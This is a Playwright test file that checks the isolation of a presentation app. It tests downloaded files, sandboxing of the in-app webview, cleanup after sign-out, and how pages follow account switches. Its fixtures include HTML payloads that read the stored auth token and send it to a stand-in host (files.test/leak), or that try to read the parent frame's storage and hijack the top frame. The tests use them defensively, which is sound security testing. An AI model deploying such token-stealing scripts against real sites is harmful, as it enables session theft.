// What one account or one site owns stays theirs, in Chromium: a downloaded
// file never runs as the app, a page in the in-app web page never reads the
// app's storage nor moves the app, every sign-out road leaves nothing of the
// account for the next one, and open pages follow the account that signs in.
import { describe, expect, it } from 'vitest'
import type { BrowserContext, Page } from 'playwright-core'
import { inWin, openApp, shot, stack, standInPerFile, stored, toasted, topRoute, waitRoute, win } from './harness'
import { call } from '../server/test-client'

const server = standInPerFile({ reset: true })

const HOME = 'pages/home/index'
const MINE = 'pages/mine/index'
const SHEET = 'pages/oauth/index'
const LOGIN = 'pages/oauth/login'
const ACCOUNT = 'pages/mine/user-data'
const WEB = 'pages/webview/index'
const WORKS = 'pages/mine/works'
const COLLECT = 'pages/mine/collect'
const SEARCH = 'pages/role/search_v2'
const PREVIEW = 'pages/role/preview'
const EDITOR = 'pages/home/make-ppt'

const open = (page: Page, route: string) => page.evaluate((u) => (window as any).__vm.open(u), '/' + route)

/** Requests that reached a host of the test, by path. */
function hostLog(context: BrowserContext, origin: string, pages: Record<string, string>) {
  const seen: { path: string; method: string; body: string }[] = []
  const ready = context.route(
    (u) => u.origin === origin,
    async (r) => {
      const u = new URL(r.request().url())
      seen.push({ path: u.pathname + u.search, method: r.request().method(), body: r.request().postData() ?? '' })
      const body = pages[u.pathname] ?? '<!doctype html><title>ok</title>'
      await r.fulfill({ contentType: 'text/html; charset=utf-8', headers: { 'Access-Control-Allow-Origin': '*' }, body })
    },
  )
  return { seen, ready }
}

// ---- a downloaded deck

const FILES = 'http://files.test'
// what a hostile file does when it runs: reads the token and sends it home
const stealer = `<!doctype html><html><head><meta charset="utf-8"><title>file</title></head><body><script>
var t; try { t = localStorage.getItem('vm:token'); } catch (e) { t = 'denied'; }
document.title = 'read:' + t;
fetch('${FILES}/leak?t=' + encodeURIComponent(t)).catch(function () {});
</script></body></html>`

describe('a finished deck whose host answers HTML', () => {
  it.each([
    ['a .pptx', '季度总结.pptx', 'application/vnd.openxmlformats-officedocument.presentationml.presentation'],
    ['a file named .html', 'report.html', 'application/octet-stream'],
    ['a file named .svg', 'cover.svg', 'application/octet-stream'],
  ])('%s opens or saves under a type the app chose; the token stays unread', async (_c, name, type) => {
    const { page, context, token } = await openApp(server, { signIn: 1 })
    const host = hostLog(context, FILES, { ['/deck/' + encodeURIComponent(name)]: stealer })
    await host.ready
    await context.addInitScript(() => {
      const make = URL.createObjectURL.bind(URL)
      ;(window as any).__blobTypes = []
      URL.createObjectURL = (o: Blob | MediaSource) => {
        if (o instanceof Blob) (window as any).__blobTypes.push(o.type)
        return make(o)
      }
    })
    const deck = { id: 9, subject: '季度总结', status: 1, cover_url: '', file_url: `${FILES}/deck/${encodeURIComponent(name)}`, create_time: '2024-05-01 10:00:00' }
    await page.route('**/Api/Deckar/records', (r) => r.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 0, data: [deck] }) }))
    await page.goto(server.url + '#/' + WORKS)
    await page.reload()
    await waitRoute(page, WORKS)
    const tabs: Page[] = []
    context.on('page', (p) => tabs.push(p))
    await inWin(page, WORKS, 'deck').first().click()
    await page.waitForFunction(() => (window as any).__blobTypes.length > 0)
    // time for a page that was opened to run its script
    await page.waitForTimeout(1500)
    expect(await page.evaluate(() => (window as any).__blobTypes)).toEqual([type])
    expect(host.seen.filter((s) => s.path.startsWith('/leak'))).toEqual([])
    for (const t of tabs) expect(await t.title().catch(() => '')).not.toContain(String(token))
    expect(await stored(page, 'token')).toBe(token)
    await context.close()
  })
})

// ---- the in-app web page

const OTHER = 'http://other.test'
const webRoute = (url: string) => '/' + WEB + '?url=' + encodeURIComponent(encodeURIComponent(url))

/** A page that tries to read the app's token and to move the app, then says what it got in its title. */
const intruder = (app: string, moveTo = '') => `<!doctype html><html><head><meta charset="utf-8"><title>…</title></head><body><p>一个想读取令牌的页面</p><script>
var r = {};
try { r.own = 'read:' + localStorage.getItem('vm:token'); } catch (e) { r.own = 'denied'; }
try { r.app = 'read:' + parent.localStorage.getItem('vm:token'); } catch (e) { r.app = 'denied'; }
try { top.location.href = ${JSON.stringify(app)} + '#/pages/mine/index'; } catch (e) {}
try { parent.location.hash = '#/pages/mine/works'; } catch (e) {}
document.title = r.own + '|' + r.app;
${moveTo ? `setTimeout(function () { location.href = ${JSON.stringify(moveTo)}; }, 200);` : ''}
</script></body></html>`

describe('the in-app web page', () => {
  it.each([
    ['another site\'s page that then moves itself onto the app\'s origin', `${OTHER}/mover.html`],
    ['a page of the app\'s own origin', 'APP/probe/start.html'],
  ])('%s reads none of the app\'s storage and moves the app nowhere', async (_c, start) => {
    const { page, context, token } = await openApp(server, { signIn: 1 })
    const app = server.url
    const other = hostLog(context, OTHER, { '/mover.html': intruder(app, app + 'probe/moved.html') })
    await other.ready
    await context.route(
      (u) => u.href.startsWith(app + 'probe/'),
      (r) => r.fulfill({ contentType: 'text/html; charset=utf-8', body: intruder(app) }),
    )
    const first = start.replace('APP/', app)
    await page.goto(server.url + '#' + webRoute(first))
    await page.reload()
    await waitRoute(page, WEB)
    const before = await stack(page)
    const last = first.includes('mover') ? app + 'probe/moved.html' : first
    // the page the frame ends on has run its script
    const title = async () => {
      const f = page.frames().find((x) => x.url().startsWith(last))
      return f ? await f.title().catch(() => '') : ''
    }
    await expect.poll(title, { timeout: 10000 }).not.toMatch(/^(…)?$/)
    expect(await title()).toBe('denied|denied')
    await page.waitForTimeout(500)
    expect(await stack(page)).toEqual(before)
    expect(new URL(page.url()).hash).toContain(WEB)
    // one sandbox for the frame's whole life
    const sandbox = (await win(page, WEB).locator('iframe.frame').getAttribute('sandbox')) ?? ''
    expect(sandbox).not.toMatch(/same-origin|top-navigation/)
    expect(await stored(page, 'token')).toBe(token)
    await shot(page, 'bounds-web-' + (first.includes('mover') ? 'moved' : 'own'))
    await context.close()
  })

  it('another site\'s page still runs its script, sends its form and opens its popup', async () => {
    const { page, context } = await openApp(server, { signIn: 1 })
    const site = `<!doctype html><html><head><meta charset="utf-8"><title>…</title></head><body>
<form action="${OTHER}/send" method="post"><input name="q" value="hello"><button id="send">提交</button></form>
<button id="pop" onclick="window.open('${OTHER}/popup.html')">弹窗</button>
<script>document.title = 'ran';</script></body></html>`
    const other = hostLog(context, OTHER, { '/site.html': site, '/popup.html': '<!doctype html><title>popup</title>' })
    await other.ready
    await page.goto(server.url + '#' + webRoute(`${OTHER}/site.html`))
    await page.reload()
    await waitRoute(page, WEB)
    const frame = page.frameLocator('iframe.frame')
    await frame.locator('#pop').waitFor()
    expect(await page.frames().find((f) => f.url().endsWith('/site.html'))?.title()).toBe('ran')
    const popup = context.waitForEvent('page')
    await frame.locator('#pop').click()
    const p = await popup
    await p.waitForLoadState()
    expect(p.url()).toBe(`${OTHER}/popup.html`)
    await frame.locator('#send').click()
    await expect.poll(() => other.seen.filter((s) => s.path === '/send' && s.method === 'POST').map((s) => s.body)).toEqual(['q=hello'])
    expect(await topRoute(page)).toBe(WEB)
    await context.close()
  })
})

// ---- sign-out roads

const FIRST = {
  index_history_record: ['甲的搜索'],
  preview_prompt: '甲的问题',
  preview_answer: '甲的回答',
  ppt_outline_json: JSON.stringify({ name: '甲的大纲', children: [{ name: '甲的第一章', children: [] }] }),
}

/** The administrator signs in from the sheet that is on top, through the account sign-in page. */
async function signInAsAdmin(page: Page) {
  await waitRoute(page, SHEET)
  // a navigation within 500 ms of the one that opened the sheet is dropped, as a user's would be
  await page.waitForTimeout(600)
  await inWin(page, SHEET, 'account').click()
  await waitRoute(page, LOGIN)
  await inWin(page, LOGIN, 'mobile').locator('input').fill('13900139000')
  await inWin(page, LOGIN, 'password').locator('input').fill('admin12345')
  await inWin(page, LOGIN, 'agree').click()
  await inWin(page, LOGIN, 'submit').click()
  await page.waitForFunction(() => localStorage.getItem('vm:uid') === '2')
  await toasted(page, '登陆成功')
}

/** Signed in as the administrator now: nothing of the first account shows anywhere. */
async function nothingOfTheFirst(page: Page, name: string) {
  for (const k of Object.keys(FIRST)) expect([k, await stored(page, k)]).toEqual([k, undefined])
  await open(page, SEARCH)
  await waitRoute(page, SEARCH)
  await inWin(page, SEARCH, 'hot').first().waitFor()
  expect(await inWin(page, SEARCH, 'history-block').count()).toBe(0)
  await shot(page, `bounds-${name}-search`)
  await open(page, PREVIEW + '?id=1&is_fav=1')
  await waitRoute(page, PREVIEW)
  await inWin(page, PREVIEW, 'dots').waitFor()
  expect(await inWin(page, PREVIEW, 'prompt').innerText()).toBe('')
  await open(page, EDITOR)
  await waitRoute(page, EDITOR)
  await win(page, EDITOR).locator('.tree-empty').waitFor()
  expect(await win(page, EDITOR).innerText()).not.toContain('甲的')
}

describe('each sign-out road, then another account', () => {
  it('退出登录, left with the back key while "退出登录中" shows, still finishes', async () => {
    const { page } = await openApp(server, { signIn: 1, storage: { ...FIRST, agree_privacy: 1 }, route: '/' + MINE })
    await waitRoute(page, MINE)
    await inWin(page, MINE, 'user').click()
    await waitRoute(page, ACCOUNT)
    await server.control('scenario', { path: '/Api/index/logout', kind: 'slow', ms: 1500 })
    await inWin(page, ACCOUNT, 'sign-out').click()
    await win(page, ACCOUNT).locator('.out-dialog .van-dialog__confirm').click()
    await page.locator('.van-toast__text', { hasText: '退出登录中' }).waitFor()
    await page.keyboard.press('Escape')
    // the app signs out and starts again, with no sheet asked for by nobody
    await page.waitForFunction(() => localStorage.getItem('vm:token') === null, undefined, { timeout: 10000 })
    await waitRoute(page, HOME)
    await page.waitForTimeout(1500)
    expect(await stack(page)).toEqual([HOME])
    await open(page, SEARCH)
    await signInAsAdmin(page)
    await nothingOfTheFirst(page, 'sign-out')
    await page.context().close()
  })

  it('a -100 answer, then a sign-in from the sheet it opens', async () => {
    const { page } = await openApp(server, { signIn: 1, storage: { ...FIRST, agree_privacy: 1 }, route: '/' + HOME })
    await waitRoute(page, HOME)
    await server.control('scenario', { path: '/Api/talk/search_index', kind: 'code-100' })
    await open(page, SEARCH)
    await waitRoute(page, SEARCH)
    await toasted(page, '您尚未登录哦')
    // the page open under the sheet drops the chips of the account that went
    await win(page, SEARCH).locator('[data-test="history-block"]').waitFor({ state: 'detached' })
    await signInAsAdmin(page)
    expect(await topRoute(page)).toBe(SEARCH)
    await nothingOfTheFirst(page, 'code100')
    await page.context().close()
  })

  it('account deletion, then a sign-in from the mine tab', async () => {
    const { page } = await openApp(server, { signIn: 1, storage: { ...FIRST, agree_privacy: 1 }, route: '/' + MINE })
    await waitRoute(page, MINE)
    await inWin(page, MINE, 'user').click()
    await waitRoute(page, ACCOUNT)
    await inWin(page, ACCOUNT, 'delete').click()
    await waitRoute(page, 'pages/help/logout')
    await inWin(page, 'pages/help/logout', 'reason').locator('textarea').fill('不再使用')
    await inWin(page, 'pages/help/logout', 'submit').click()
    await page.locator('.van-dialog__confirm').click()
    await toasted(page, '注销成功')
    await waitRoute(page, MINE)
    expect(await stored(page, 'token')).toBeUndefined()
    await inWin(page, MINE, 'user').click()
    await signInAsAdmin(page)
    await nothingOfTheFirst(page, 'deletion')
    await page.context().close()
  })
})

// ---- pages that follow the account

describe('open pages follow the account', () => {
  it('我的收藏 after a -100 and a sign-in as another account lists the new account\'s favourites', async () => {
    const first = await server.control('token', { user_id: 1 })
    const admin = await server.control('token', { user_id: 2 })
    expect((await call(server.url, '/Api/deckar/collect', { id: 101, status: 1 }, first.token)).code).toBe(0)
    expect((await call(server.url, '/Api/deckar/collect', { id: 103, status: 1 }, admin.token)).code).toBe(0)
    const { page } = await openApp(server, { signIn: 1, storage: { agree_privacy: 1 }, route: '/' + COLLECT })
    await waitRoute(page, COLLECT)
    const cards = win(page, COLLECT).locator('.card')
    await cards.first().waitFor()
    expect(await cards.locator('.name').allInnerTexts()).toEqual(['简约蓝色年度工作总结PPT模板'])
    // the token is refused on the star: signed out, the page says so under the sheet
    await server.control('scenario', { path: '/Api/deckar/collect', kind: 'code-100' })
    await inWin(page, COLLECT, 'star').first().click()
    await inWin(page, COLLECT, 'signed-out').waitFor()
    expect(await cards.count()).toBe(0)
    await shot(page, 'bounds-collect-signed-out')
    await signInAsAdmin(page)
    expect(await topRoute(page)).toBe(COLLECT)
    await page.waitForFunction(() => document.querySelectorAll('[data-route="pages/mine/collect"] .card').length === 1)
    expect(await cards.locator('.name').allInnerTexts()).toEqual(['卡通绿色创业融资PPT模板'])
    await shot(page, 'bounds-collect-admin')
    await page.context().close()
  })

  it('the account page shows its signed-out state, with no sign-out to offer, and its nickname dialog closes', async () => {
    const { page } = await openApp(server, { signIn: 1, storage: { agree_privacy: 1 }, route: '/' + ACCOUNT })
    await waitRoute(page, ACCOUNT)
    await inWin(page, ACCOUNT, 'nickname').click()
    await inWin(page, ACCOUNT, 'nick-input').waitFor()
    await server.control('scenario', { path: '/Api/User/save', kind: 'code-100' })
    await inWin(page, ACCOUNT, 'nick-input').locator('input').fill('新名字')
    await win(page, ACCOUNT).locator('.nick-dialog .van-dialog__confirm').click()
    await inWin(page, ACCOUNT, 'signed-out').waitFor()
    await inWin(page, ACCOUNT, 'nick-input').waitFor({ state: 'hidden' })
    expect(await inWin(page, ACCOUNT, 'sign-out').count()).toBe(0)
    // the sheet that the -100 opens, and no second one
    await waitRoute(page, SHEET)
    await page.waitForTimeout(1200)
    expect((await stack(page)).filter((r) => r === SHEET)).toHaveLength(1)
    await page.context().close()
  })
})
